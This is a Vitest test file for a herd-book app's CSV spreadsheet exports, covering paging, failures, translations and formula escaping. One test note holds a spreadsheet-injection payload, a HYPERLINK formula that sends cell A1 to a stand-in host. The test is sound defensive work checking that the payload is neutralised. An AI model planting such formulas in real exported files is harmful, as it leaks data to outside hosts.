import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import Papa from 'papaparse';
import type { MessageId } from '../i18n/catalogue';
import { SOURCES } from '../i18n/sources.testing';
import { setLanguage } from '../i18n/texts';
import { Espece } from '../models/espece';
import { LocalDateTime } from '../models/local_date_time';
import { CategorieTransaction, Transaction, TypeTransaction } from '../models/transaction';
import { Troupeau } from '../models/troupeau';
import { FakeDevice } from '../platform/device/device.fake';
import { setFilesForTesting } from '../platform/files';
import { FakeFiles } from '../platform/files/files.fake';
import { setPermissionsForTesting } from '../platform/permissions';
import { FakePermissions } from '../platform/permissions/permissions.fake';
import { setShareForTesting } from '../platform/share';
import { FakeShare } from '../platform/share/share.fake';
import type { DatabaseHelper } from './database_helper';
import { createTestDatabase, storeRowsAsIs } from './database_helper.testing';
import { ExportImportService } from './exchange/service';
import { FAILURE_TEXTS, SPREADSHEET_TEXTS } from './exchange/texts';
import { REASON_TEXTS } from './failure';
import { BOM, bookSpreadsheet, bookStatementCsv, herdStatementCsv, SPREADSHEET_COLUMNS, spreadsheetHeaders, textCell } from './spreadsheet';
import { ScriptedScreen } from './screen_ui.testing';
import { StatementService, type HerdStatement } from './statement';
import { statementHeaders } from './statement_table';

const DOWNLOAD = '/storage/emulated/0/Download';
/**
 * JavaScript counts months from 0, so 2 is March and the name carries 2025-03-05_09-07. The 12
 * seconds do not reach the name, which stops at the minute.
 */
const AT_0907 = new Date(2025, 2, 5, 9, 7, 12);
const PATH = `${DOWNLOAD}/pradelto_tableur_2025-03-05_09-07.csv`;

let files: FakeFiles;
let share: FakeShare;
let permissions: FakePermissions;
let db: DatabaseHelper;
let screen: ScriptedScreen;
let service: ExportImportService;

beforeEach(() => {
  files = new FakeFiles({
    documents: '/data/documents',
    external: '/storage/emulated/0/Android/data/app/files',
    nowMs: AT_0907.getTime(),
  }).addFolder(DOWNLOAD);
  setFilesForTesting(files);
  permissions = new FakePermissions();
  setPermissionsForTesting(permissions);
  share = new FakeShare();
  setShareForTesting(share);
  ({ helper: db } = createTestDatabase());
  screen = new ScriptedScreen();
  service = new ExportImportService({ database: db, device: new FakeDevice(33), now: () => AT_0907 });
  vi.spyOn(console, 'debug').mockImplementation(() => {});
});

// Restoring the mocks puts back `console.debug`, silenced above, along with any spy a test has
// set.
afterEach(() => {
  setPermissionsForTesting(null);
  setShareForTesting(null);
  vi.restoreAllMocks();
});

async function addHerd(
  numero: string,
  nomBerger: string,
  localisation: string,
  count: bigint,
  espece: Espece | null = null,
): Promise<bigint> {
  return db.insertTroupeau(
    new Troupeau({
      numero,
      nomBerger,
      localisation,
      effectifInitial: count,
      effectifActuel: count,
      dateCreation: LocalDateTime.of(2024, 5, 1, 8, 30),
      espece,
    }),
  );
}

/**
 * Goes through the helper rather than writing rows directly, because the effect-column test
 * compares its sums with the stored count that the helper keeps up to date on insert.
 */
async function addMovement(
  troupeauId: bigint,
  type: TypeTransaction,
  categorie: CategorieTransaction,
  quantite: bigint,
  date: LocalDateTime,
  notes: string | null = null,
) {
  await db.insertTransaction(new Transaction({ troupeauId, type, categorie, quantite, date, notes }));
}

/** The file's text as stored, its byte-order mark kept. */
const written = (path: string) => new TextDecoder('utf-8', { ignoreBOM: true }).decode(files.fileBytes(path)!);

/** The exported file read back by the same library, without its byte-order mark. */
function readBack(text: string): string[][] {
  // The mark is checked first and then cut off, so that the first header cell compares as plain
  // "Troupeau".
  expect(text.startsWith(BOM)).toBe(true);
  // The file ends with CRLF after its last row, which would otherwise parse as one more row
  // holding a single empty cell.
  const parsed = Papa.parse<string[]>(text.slice(BOM.length), { delimiter: ';', newline: '\r\n', skipEmptyLines: true });
  expect(parsed.errors).toEqual([]);
  return parsed.data;
}

describe('the whole-book spreadsheet', () => {
  it('is written beside the JSON exports, offered to the share sheet and reads back as the book', async () => {
    const a = await addHerd('T-1', 'Aïcha Ndiaye', 'Thiès, Sénégal', 40n, Espece.caprins);
    const b = await addHerd('B-2', 'Omar', 'Oued Zem', 5n);
    await addMovement(a, TypeTransaction.sortie, CategorieTransaction.vente, 3n, LocalDateTime.of(2024, 7, 2, 10, 5), 'vendu au "souk"');
    await addMovement(a, TypeTransaction.entree, CategorieTransaction.naissance, 7n, LocalDateTime.of(2024, 6, 1, 6, 0));
    await addMovement(b, TypeTransaction.zakat, CategorieTransaction.zakat, 1n, LocalDateTime.of(2024, 8, 9, 23, 59));

    const path = await service.exportSpreadsheet(screen);

    expect(path).toBe(PATH);
    expect(files.filePaths().filter((p) => p.startsWith(DOWNLOAD))).toEqual([PATH]);
    expect(screen.messages).toEqual([{ text: `Tableur exporté avec succès dans: ${PATH}`, tone: 'success' }]);
    expect(share.requests).toEqual([{ paths: [PATH], ...SPREADSHEET_TEXTS.share }]);
    const text = written(PATH);
    expect(text.startsWith(`${BOM}Troupeau;Berger;Localisation;Espèce;Date;Type;Catégorie;Quantité;Effet;Notes\r\n`)).toBe(true);
    expect(text.replace(/\r\n/g, '')).not.toMatch(/[\r\n]/);
    expect(readBack(text)).toEqual([
      spreadsheetHeaders(),
      ['T-1', 'Aïcha Ndiaye', 'Thiès, Sénégal', 'Caprins', '01/05/2024 08:30', 'Création', '', '40', '40', ''],
      ['T-1', 'Aïcha Ndiaye', 'Thiès, Sénégal', 'Caprins', '01/06/2024 06:00', 'Entrée', 'Naissance', '7', '7', ''],
      ['T-1', 'Aïcha Ndiaye', 'Thiès, Sénégal', 'Caprins', '02/07/2024 10:05', 'Sortie', 'Vente', '3', '-3', 'vendu au "souk"'],
      ['B-2', 'Omar', 'Oued Zem', 'Non précisée', '01/05/2024 08:30', 'Création', '', '5', '5', ''],
      ['B-2', 'Omar', 'Oued Zem', 'Non précisée', '09/08/2024 23:59', 'Zakat', 'Zakat', '1', '-1', ''],
    ]);
  });

  it('summing the effect column per herd gives the head count', async () => {
    const a = await addHerd('A', 'x', 'y', 10n);
    const b = await addHerd('B', 'x', 'y', 0n);
    const kinds = [
      [TypeTransaction.entree, CategorieTransaction.achat],
      [TypeTransaction.sortie, CategorieTransaction.perte],
      [TypeTransaction.zakat, CategorieTransaction.zakat],
    ] as const;
    for (let i = 0; i < 30; i++) {
      const [type, categorie] = kinds[i % 3];
      await addMovement(i % 2 ? a : b, type, categorie, BigInt(i % 3 === 0 ? 9 : 1), LocalDateTime.of(2024, 1, 1 + i));
    }
    await service.exportSpreadsheet(screen);
    const sums = new Map<string, bigint>();
    for (const row of readBack(written(PATH)).slice(1)) sums.set(row[0], (sums.get(row[0]) ?? 0n) + BigInt(row[SPREADSHEET_COLUMNS.indexOf('effect')]));
    const counts = new Map((await db.getTroupeaux()).map((t) => [t.numero, t.effectifActuel]));
    expect(sums).toEqual(counts);
  });

  it('text cells that would start a formula come back as text with their apostrophe; numbers stay plain', async () => {
    const herd = await addHerd('-12', '@berger', '+33 Oued', 4n);
    const notes = ['=HYPERLINK("http://x.example/?q="&A1;"cliquez")', '=1+1\nsur deux lignes', '\tTab', '\rRetour', 'ok =1'];
    for (const [i, note] of notes.entries()) {
      await addMovement(herd, TypeTransaction.sortie, CategorieTransaction.perte, 1n, LocalDateTime.of(2024, 6, 1 + i), note);
    }
    await service.exportSpreadsheet(screen);
    const rows = readBack(written(PATH)).slice(1);
    expect(rows[0].slice(0, 3)).toEqual(["'-12", "'@berger", "'+33 Oued"]);
    expect(rows.slice(1).map((row) => row[SPREADSHEET_COLUMNS.indexOf('notes')])).toEqual([
      `'=HYPERLINK("http://x.example/?q="&A1;"cliquez")`,
      "'=1+1\nsur deux lignes",
      "'\tTab",
      "'\rRetour",
      'ok =1',
    ]);
    expect(rows.slice(1).map((row) => row[SPREADSHEET_COLUMNS.indexOf('effect')])).toEqual(['-1', '-1', '-1', '-1', '-1']);
  });

  it.each([
    ['=A1', "'=A1"],
    ['+1', "'+1"],
    ['-1', "'-1"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\tx', "'\tx"],
    ['\rx', "'\rx"],
    ['Sénégal', 'Sénégal'],
    ['a=b', 'a=b'],
    ['', ''],
    ['  =A1', "'  =A1"],
    ['\u00A0+1', "'\u00A0+1"],
    ['\u202F\u3000-1', "'\u202F\u3000-1"],
    ['\u200B@SUM(A1)', "'\u200B@SUM(A1)"],
    ['\u200E=A1', "'\u200E=A1"],
    ['\u200F\u202B-1', "'\u200F\u202B-1"],
    ['\uFEFF\u2060=A1', "'\uFEFF\u2060=A1"],
    ['\n=A1', "'\n=A1"],
    ['\u0000\u001F+1', "'\u0000\u001F+1"],
    ['\u034F\uFE0F@A1', "'\u034F\uFE0F@A1"],
    ['＝A1', "'＝A1"],
    ['＋1', "'＋1"],
    ['－1', "'－1"],
    ['＠SUM(A1)', "'＠SUM(A1)"],
    ['\u3000＝A1', "'\u3000＝A1"],
    ['﹦A1', "'﹦A1"],
    [' Sénégal =1', ' Sénégal =1'],
    ['\u200B', '\u200B'],
    ['\u00A0 ', '\u00A0 '],
  ])('text cell %j is written %j', (text, written) => {
    expect(textCell(text)).toBe(written);
  });

  it('a refused storage permission at SDK 32 writes nothing and reads nothing', async () => {
    const atSdk32 = new ExportImportService({ database: db, device: new FakeDevice(32), now: () => AT_0907 });
    permissions.statuses.storage = 'denied';
    const exportAllData = vi.spyOn(db, 'exportAllData');
    const readInBookOrder = vi.spyOn(db, 'readInBookOrder');
    expect(await atSdk32.exportSpreadsheet(screen)).toBeNull();
    expect(exportAllData).not.toHaveBeenCalled();
    expect(readInBookOrder).not.toHaveBeenCalled();
    expect(files.filePaths().filter((p) => p.endsWith('.csv'))).toEqual([]);
    expect(screen.messages.at(-1)).toEqual({ text: 'Permissions insuffisantes pour exporter les données', tone: 'error' });
  });

  it('a full disk ends in the spreadsheet failure reason, leaving no file, partial or temporary', async () => {
    await addHerd('A', 'x', 'y', 1n);
    const full = new Error('The operation failed because it would cause the application to exceed its storage quota.');
    full.name = 'QuotaExceededError';
    files.failOn('writeBytes', /\.csv\.part$/, { error: full });
    expect(await service.exportSpreadsheet(screen)).toBeNull();
    expect(files.filePaths().filter((p) => p.includes('.csv'))).toEqual([]);
    expect(screen.messages).toEqual([{ text: `${FAILURE_TEXTS.spreadsheet}: ${REASON_TEXTS.storageFull}`, tone: 'error' }]);
    expect(share.requests).toEqual([]);
  });
});

type Row = Record<string, unknown>;
const herdRow = (id: number, numero = `H-${id}`): Row => ({
  id,
  numero,
  nomBerger: 'Aïcha',
  localisation: '=Thiès',
  effectifInitial: 10,
  effectifActuel: 10,
  dateCreation: '2024-05-01T08:30:00.000',
  espece: id % 5 === 4 ? null : id % 5,
});
const movementRow = (id: number, troupeauId: number, date: string, notes: string | null = null): Row => ({
  id,
  troupeauId,
  type: id % 3,
  categorie: [0, 4, 8][id % 3],
  quantite: 1 + (id % 7),
  date,
  notes,
});
/** A day of 2024 for the n-th movement, with some equal dates and some micro-seconds. */
const dateOf = (n: number) => `2024-${String(1 + (n % 12)).padStart(2, '0')}-${String(1 + (n % 28)).padStart(2, '0')}T10:00:00.000${n % 11 === 0 ? '250' : ''}`;
/** Movements spread over the herds, in no order of id or date. */
function manyMovements(count: number, herds: number[]): Row[] {
  return Array.from({ length: count }, (_, i) => movementRow(((i * 7919) % count) + 1, herds[i % herds.length], dateOf(i >> 2), i % 13 === 0 ? '+1 note' : null));
}

describe('the whole-book spreadsheet read a page at a time', () => {
  it.each<[string, () => { troupeaux: Row[]; transactions: Row[] }]>([
    ['an empty book', () => ({ troupeaux: [], transactions: [] })],
    ['herds without movements, stored out of id order', () => ({ troupeaux: [herdRow(9), herdRow(2), herdRow(5)], transactions: [] })],
    [
      'equal dates in the order of their ids, a movement of no herd left out',
      () => ({
        troupeaux: [herdRow(3), herdRow(8)],
        transactions: [
          movementRow(40, 8, '2024-06-01T10:00:00.000', '=1+1'),
          movementRow(12, 8, '2024-06-01T10:00:00.000', 'a;"b"\nc'),
          movementRow(30, 5, '2024-06-01T10:00:00.000'),
          movementRow(31, 99, '2024-06-01T10:00:00.000'),
          movementRow(7, 3, '2024-06-01T10:00:00.000250'),
          movementRow(8, 3, '2024-06-01T10:00:00.000'),
          movementRow(9, 1, '2024-01-01T00:00:00.000'),
        ],
      }),
    ],
    // More rows than a page of the database (2000) and than a piece of text (1000), a herd's movements across pages.
    ['a book of 4,500 movements over three herds', () => ({ troupeaux: [herdRow(1), herdRow(2), herdRow(4)], transactions: manyMovements(4500, [1, 2, 4, 3]) })],
    ['2,500 herds, most without movements', () => ({ troupeaux: Array.from({ length: 2500 }, (_, i) => herdRow(i + 1)), transactions: manyMovements(300, [7, 2400, 2500]) })],
  ])('%s: the same bytes as the book read whole', async (_case, book) => {
    await storeRowsAsIs(db, book());
    const whole = new TextEncoder().encode(bookSpreadsheet(await db.exportAllData()));
    const exportAllData = vi.spyOn(db, 'exportAllData');

    expect(await service.exportSpreadsheet(screen)).toBe(PATH);

    expect(exportAllData).not.toHaveBeenCalled();
    expect(files.fileBytes(PATH)).toEqual(whole);
  });

  it.each<[string, (transactions: Row[]) => void]>([
    // Its date sorts last of herd 2's, whose movements follow herd 1's 1,500: it comes with the second page.
    ['a movement past the first page that cannot be read', (transactions) => (transactions[2501].date = '2024-13-45')],
    ['a write that stops half-way', () => void files.failOn('writeBytes', /\.csv\.part$/, { mode: 'torn' })],
  ])('%s: no file is left or said to be written', async (_case, failure) => {
    const transactions = manyMovements(3000, [1, 2]);
    failure(transactions);
    await storeRowsAsIs(db, { troupeaux: [herdRow(1), herdRow(2)], transactions });

    expect(await service.exportSpreadsheet(screen)).toBeNull();

    expect(files.filePaths().filter((p) => p.includes('.csv'))).toEqual([]);
    expect(screen.messages).toHaveLength(1);
    expect(screen.messages[0].tone).toBe('error');
    expect(screen.messages[0].text.startsWith(`${FAILURE_TEXTS.spreadsheet}: `)).toBe(true);
    expect(share.requests).toEqual([]);
  });
});

describe('a herd statement as CSV', () => {
  // The figures agree with each other: 10 + 4 - 6 - 1 = 7, a variation of -3. Exits and zakat are
  // held as positive totals here; the minus sign appears only in the CSV rows.
  const statement: HerdStatement = {
    opening: 10n,
    entries: [{ categorie: CategorieTransaction.naissance, total: 4n, count: 3 }],
    entriesTotal: 4n,
    entriesCount: 3,
    exits: [
      { categorie: CategorieTransaction.vente, total: 5n, count: 2 },
      { categorie: CategorieTransaction.perte, total: 1n, count: 1 },
    ],
    exitsTotal: 6n,
    exitsCount: 3,
    zakat: 1n,
    zakatCount: 1,
    closing: 7n,
    variation: -3n,
    stored: 7n,
    computed: 7n,
  };
  const period = { first: LocalDateTime.of(2025, 1, 1), last: LocalDateTime.of(2025, 1, 31) };

  const herd = (fields: Partial<ConstructorParameters<typeof Troupeau>[0]> = {}) =>
    new Troupeau({
      id: 3n,
      numero: 'T-12',
      nomBerger: 'Aïcha',
      localisation: 'Thiès',
      effectifInitial: 10n,
      effectifActuel: 7n,
      dateCreation: LocalDateTime.of(2024, 1, 1),
      espece: Espece.ovins,
      ...fields,
    });

  it('names the herd, its herder, species, location and period, then lists each line with its movements, figures signed', () => {
    const text = herdStatementCsv(herd(), statement, period);
    expect(text.startsWith(`${BOM}Troupeau;T-12\r\nBerger;Aïcha\r\nEspèce;Ovins\r\n`)).toBe(true);
    expect(readBack(text)).toEqual([
      ['Troupeau', 'T-12'],
      ['Berger', 'Aïcha'],
      ['Espèce', 'Ovins'],
      ['Localisation', 'Thiès'],
      ['Période', 'Du 01/01/2025 au 31/01/2025'],
      statementHeaders(),
      ['', 'Effectif au 01/01/2025', '', '10'],
      ['', 'Entrées', '', ''],
      ['Entrées', 'Naissance', '3', '4'],
      ['Entrées', 'Total', '3', '4'],
      ['', 'Sorties', '', ''],
      ['Sorties', 'Vente', '2', '-5'],
      ['Sorties', 'Perte', '1', '-1'],
      ['Sorties', 'Total', '3', '-6'],
      ['', 'Zakat', '1', '-1'],
      ['', 'Effectif au 31/01/2025', '', '7'],
      ['', 'Variation', '', '-3'],
    ]);
  });

  it.each<[string, Partial<ConstructorParameters<typeof Troupeau>[0]>, string[][]]>([
    ['goats', { espece: Espece.caprins }, [['Troupeau', 'T-12'], ['Berger', 'Aïcha'], ['Espèce', 'Caprins']]],
    ['cattle', { espece: Espece.bovins }, [['Troupeau', 'T-12'], ['Berger', 'Aïcha'], ['Espèce', 'Bovins']]],
    ['camels', { espece: Espece.camelins }, [['Troupeau', 'T-12'], ['Berger', 'Aïcha'], ['Espèce', 'Camelins']]],
    ['no species', { espece: null }, [['Troupeau', 'T-12'], ['Berger', 'Aïcha'], ['Espèce', 'Non précisée']]],
    ['names a spreadsheet would run', { numero: '=1+1', nomBerger: '@x' }, [['Troupeau', "'=1+1"], ['Berger', "'@x"], ['Espèce', 'Ovins']]],
  ])('first names, for a herd of %s: %j', (_what, fields, first) => {
    expect(readBack(herdStatementCsv(herd(fields), statement, period)).slice(0, 3)).toEqual(first);
  });

  it('has no zakat line when there was none', () => {
    const rows = readBack(herdStatementCsv(herd(), { ...statement, zakat: 0n, zakatCount: 0 }, period));
    expect(rows.map((row) => row[1])).not.toContain('Zakat');
  });
});

describe('the whole-book statement as CSV', () => {
  beforeEach(() => StatementService.resetForTesting());

  it('lists each herd under its species, each species\' total, then every species\' heads', async () => {
    // March 2025. Sheep S-1 (20, 3 sold) and S-2 (8, +2 born), cattle V-1 (6, 1 zakat), X-1
    // without a species (4, +1 bought in February), camels D-1 (3, 1 lost in April).
    const s1 = await addHerd('S-1', 'a', 'b', 20n, Espece.ovins);
    const x1 = await addHerd('X-1', 'a', 'b', 4n);
    const v1 = await addHerd('V-1', 'a', 'b', 6n, Espece.bovins);
    const s2 = await addHerd('=S-2', 'a', 'b', 8n, Espece.ovins);
    const d1 = await addHerd('D-1', 'a', 'b', 3n, Espece.camelins);
    await addMovement(s1, TypeTransaction.sortie, CategorieTransaction.vente, 3n, LocalDateTime.of(2025, 3, 4, 9));
    await addMovement(s2, TypeTransaction.entree, CategorieTransaction.naissance, 2n, LocalDateTime.of(2025, 3, 31, 23, 59));
    await addMovement(v1, TypeTransaction.zakat, CategorieTransaction.zakat, 1n, LocalDateTime.of(2025, 3, 1, 0, 0));
    await addMovement(x1, TypeTransaction.entree, CategorieTransaction.achat, 1n, LocalDateTime.of(2025, 2, 28, 12));
    await addMovement(d1, TypeTransaction.sortie, CategorieTransaction.perte, 1n, LocalDateTime.of(2025, 4, 1, 0, 0));
    const march = { first: LocalDateTime.of(2025, 3, 1), last: LocalDateTime.of(2025, 3, 31) };

    const text = bookStatementCsv(await StatementService.instance.bookStatement(march), march);

    expect(readBack(text)).toEqual([
      ['Espèce', 'Troupeau', 'Effectif au 01/03/2025', 'Entrées', 'Sorties', 'Zakat', 'Effectif au 31/03/2025'],
      ['Ovins', 'S-1', '20', '0', '3', '0', '17'],
      ['Ovins', "'=S-2", '8', '2', '0', '0', '10'],
      ['Ovins', 'Total', '28', '2', '3', '0', '27'],
      ['Bovins', 'V-1', '6', '0', '0', '1', '5'],
      ['Bovins', 'Total', '6', '0', '0', '1', '5'],
      ['Camelins', 'D-1', '3', '0', '0', '0', '3'],
      ['Camelins', 'Total', '3', '0', '0', '0', '3'],
      ['Non précisée', 'X-1', '5', '0', '0', '0', '5'],
      ['Non précisée', 'Total', '5', '0', '0', '0', '5'],
      ['', 'Toutes espèces (têtes)', '42', '2', '3', '1', '40'],
    ]);
  });
});

describe('the spreadsheets in the language shown', () => {
  afterEach(async () => {
    await setLanguage('fr');
  });

  const LANGUAGES_SHOWN = ['ar', 'en'] as const;
  const text = (language: (typeof LANGUAGES_SHOWN)[number], id: MessageId) => SOURCES[language][id];
  const countAt = (language: (typeof LANGUAGES_SHOWN)[number], day: string) => text(language, 'statements.countAt').replace('{day}', day);

  it.each(LANGUAGES_SHOWN)('in %s the book has its header row and creation rows in the language, figures and dates as in French', async (language) => {
    const a = await addHerd('T-1', 'Aïcha', 'Thiès', 40n);
    await addMovement(a, TypeTransaction.sortie, CategorieTransaction.vente, 3n, LocalDateTime.of(2024, 7, 2, 10, 5));
    await setLanguage(language);

    const path = await service.exportSpreadsheet(screen);

    // The file keeps its name in every language.
    expect(path).toBe(PATH);
    const rows = readBack(written(PATH));

    expect(rows[0]).toEqual(
      ['herd', 'herder', 'location', 'species', 'date', 'type', 'category', 'quantity', 'effect', 'notes'].map((key) =>
        text(language, `statements.${key}` as MessageId),
      ),
    );
    expect(rows[1].slice(4)).toEqual(['01/05/2024 08:30', text(language, 'statements.creation'), '', '40', '40', '']);
    expect(rows[2].slice(0, 5)).toEqual(['T-1', 'Aïcha', 'Thiès', rows[1][3], '02/07/2024 10:05']);
    expect(rows[2].slice(7)).toEqual(['3', '-3', '']);
  });

  it.each(LANGUAGES_SHOWN)('in %s the herd statement names its lines in the language', async (language) => {
    await setLanguage(language);
    const herd = new Troupeau({
      id: 3n,
      numero: 'T-12',
      nomBerger: 'Aïcha',
      localisation: 'Thiès',
      effectifInitial: 5n,
      effectifActuel: 5n,
      dateCreation: LocalDateTime.of(2024, 1, 1),
      espece: Espece.ovins,
    });
    const statement: HerdStatement = {
      opening: 5n,
      entries: [],
      entriesTotal: 0n,
      entriesCount: 0,
      exits: [],
      exitsTotal: 0n,
      exitsCount: 0,
      zakat: 1n,
      zakatCount: 1,
      closing: 4n,
      variation: -1n,
      stored: 4n,
      computed: 4n,
    };
    const period = { first: LocalDateTime.of(2025, 1, 1), last: LocalDateTime.of(2025, 1, 31) };

    const rows = readBack(herdStatementCsv(herd, statement, period));

    expect(rows.map((row) => row[0]).slice(0, 6)).toEqual([
      text(language, 'statements.herd'),
      text(language, 'statements.herder'),
      text(language, 'statements.species'),
      text(language, 'statements.location'),
      text(language, 'statements.period'),
      text(language, 'statements.section'),
    ]);
    expect(rows[4][1]).toBe(text(language, 'statements.periodText').replace('{first}', '01/01/2025').replace('{last}', '31/01/2025'));
    expect(rows.slice(5)).toEqual([
      ['section', 'item', 'movementsHeader', 'number'].map((key) => text(language, `statements.${key}` as MessageId)),
      ['', countAt(language, '01/01/2025'), '', '5'],
      ['', text(language, 'statements.zakat'), '1', '-1'],
      ['', countAt(language, '31/01/2025'), '', '4'],
      ['', text(language, 'statements.variation'), '', '-1'],
    ]);
  });

  it.each(LANGUAGES_SHOWN)('in %s the book statement has its header row in the language', async (language) => {
    await addHerd('T-1', 'a', 'b', 4n);
    await setLanguage(language);
    const march = { first: LocalDateTime.of(2025, 3, 1), last: LocalDateTime.of(2025, 3, 31) };
    StatementService.resetForTesting();

    const rows = readBack(bookStatementCsv(await StatementService.instance.bookStatement(march), march));

    expect(rows[0]).toEqual([
      text(language, 'statements.species'),
      text(language, 'statements.herd'),
      countAt(language, '01/03/2025'),
      text(language, 'statements.entries'),
      text(language, 'statements.exits'),
      text(language, 'statements.zakat'),
      countAt(language, '31/03/2025'),
    ]);
    expect(rows.at(-1)).toEqual(['', text(language, 'statements.allSpecies'), '4', '0', '0', '0', '4']);
  });
});
